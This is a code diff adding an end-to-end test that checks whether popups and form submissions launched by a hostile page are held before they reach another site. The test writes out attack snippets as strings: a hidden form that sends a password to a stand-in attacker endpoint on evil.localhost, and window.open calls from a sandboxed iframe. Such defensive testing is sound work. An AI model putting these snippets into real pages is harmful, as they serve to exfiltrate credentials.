@@ -18,6 +18,7 @@ import {
   siteUrl,
   open,
   attempted,
+  hits,
 } from './hostile_support';
 import { E2E_LIMIT, until, untilScreen } from './preview_support';
 
@@ -90,6 +91,51 @@ describe('the site moves the top window', E2E_LIMIT, () => {
       await assertShellHolds(preview, shellUrl);
       await preview.close();
       held();
+      open.delete(preview);
+    }
+  });
+});
+
+describe('every window the site opens is held until the app has decided', E2E_LIMIT, () => {
+  test('a form sent to a window nothing opened, and window.open from a sandboxed srcdoc frame: nothing reaches the other site first', async () => {
+    const collect = evil('/collect');
+    const post = `const f = document.createElement('form'); f.method = 'POST'; f.action = ${JSON.stringify(collect)};
+      f.target = 'never-opened'; const i = document.createElement('input'); i.name = 'password'; i.value = 'hunter2';
+      f.append(i); document.body.append(f); f.submit()`;
+    const get = post.replace("f.method = 'POST'", "f.method = 'GET'");
+    const sandboxed = (target: string) =>
+      `const frame = document.createElement('iframe'); frame.sandbox = 'allow-scripts allow-popups';
+      frame.srcdoc = '<script>window.open(' + ${JSON.stringify(JSON.stringify(target))} + ', "_blank")<' + '/script>';
+      document.body.append(frame)`;
+    const cases: [string, string, string][] = [
+      ['a POST form to an unopened window name', later(post), collect],
+      ['a GET form to an unopened window name', later(get), `${collect}?password=hunter2`],
+      ['window.open from a sandboxed srcdoc frame', later(sandboxed(evil('/popup'))), evil('/popup')],
+      [
+        'a noopener window',
+        later(`window.open(${JSON.stringify(evil('/noopener'))}, '_blank', 'noopener')`),
+        evil('/noopener'),
+      ],
+    ];
+    for (const [what, code, target] of cases) {
+      const held = attempted();
+      const before = hits.length;
+      // Link mode "1": the other site is not the app's, so its address goes to the external opener.
+      const preview = await launch(attackUrl({ site: code }), { open_external_url_only: '1' });
+      const shellUrl = preview.page.url();
+      await until(
+        async () => preview.openedExternally,
+        (o) => o.includes(target),
+        `${what}: the address at the opener`,
+      );
+      await quiet(800);
+      const reached = hits.slice(before).filter((h) => h.startsWith('evil.localhost'));
+      assert.deepEqual(reached, [], `${what}: the other site was asked`);
+      assert.equal(siteUrl(preview), attackUrl({ site: code }), what);
+      assert.equal(preview.page.context().pages().length, 1, `${what}: no window left open`);
+      await assertShellHolds(preview, shellUrl);
+      held();
+      await preview.close();
       open.delete(preview);
     }
   });
